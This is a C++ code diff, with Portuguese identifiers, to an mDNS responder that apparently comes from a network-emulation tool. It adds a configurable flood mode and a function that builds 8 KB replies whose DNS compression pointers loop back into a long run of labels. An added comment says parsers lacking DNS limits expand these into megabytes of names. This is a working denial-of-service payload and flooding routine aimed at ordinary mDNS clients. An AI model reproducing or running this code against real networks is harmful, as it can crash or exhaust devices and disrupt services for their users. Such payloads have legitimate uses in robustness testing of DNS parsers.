@@ -54,7 +54,34 @@ struct Registro {
 
 struct Mdns {
   std::vector<Registro> registros;
+  std::chrono::milliseconds inundacao{0};
+  bool ponteiros = false;  // flood with replies that multiply names through compression pointers
 };
+
+// 8 KB whose every record points into one long run of labels that points back at itself:
+// a reader without the DNS limits makes megabytes of names of it.
+std::string resposta_multiplicadora(std::string_view q) {
+  std::string trecho = "\x02_s\x04_tcp";
+  for (int i = 0; i < 100; ++i) trecho += "\x3f" + std::string(63, 'a');
+  trecho += "\xC0\x0C";
+  std::string registros;
+  unsigned n = 0;
+  for (; 12 + trecho.size() + registros.size() + 14 <= 8192; ++n) {
+    registros += "\xC0\x0C";
+    anexar16(registros, T_PTR);
+    anexar16(registros, 1);
+    anexar32(registros, 10);
+    anexar16(registros, 2);
+    registros += "\xC0\x0C";
+  }
+  std::string msg(q.substr(0, 2));
+  anexar16(msg, 0x8400);
+  anexar16(msg, 0);
+  anexar16(msg, n);
+  anexar16(msg, 0);
+  anexar16(msg, 0);
+  return msg + trecho + registros;
+}
 
 std::string txt_dados(const std::vector<std::string>& itens) {
   std::string r;
@@ -74,6 +101,8 @@ Mdns montar_mdns(const Json& j, const Contexto& ctx) {
   std::string reverso = std::to_string(ip[3]) + "." + std::to_string(ip[2]) + "." + std::to_string(ip[1]) + "." +
                         std::to_string(ip[0]) + ".in-addr.arpa";
   m.registros.push_back({reverso, T_PTR, nome_dns(host)});
+  m.inundacao = duracao_inundacao(j);
+  m.ponteiros = j.contains("inundacao") && flag(j["inundacao"], "ponteiros");
   for (const auto& s : j.value("servicos", Json::array())) {
     std::string tipo = texto_perfil(s, "tipo", ctx) + ".local";
     std::string instancia = texto_perfil(s, "instancia", ctx) + "." + tipo;
@@ -253,6 +282,12 @@ void iniciar_mdns(Contexto& ctx, const Json& j) {
                              std::size_t p = 12;
                              return ler_nome(msg, p) && p + 4 <= msg.size() && (ler16(msg, p + 2) & 0x8000);
                            }();
+                           if (cfg->inundacao.count() > 0 && legado) {
+                             std::string r = cfg->ponteiros ? resposta_multiplicadora(msg)
+                                                            : resposta_mdns(*cfg, msg, legado);
+                             if (!r.empty()) inundar(s, origem, std::move(r), cfg->inundacao);
+                             co_return;
+                           }
                            std::string r = resposta_mdns(*cfg, msg, legado);
                            if (r.empty()) co_return;
                            udp::endpoint destino = legado || unicast_pedido
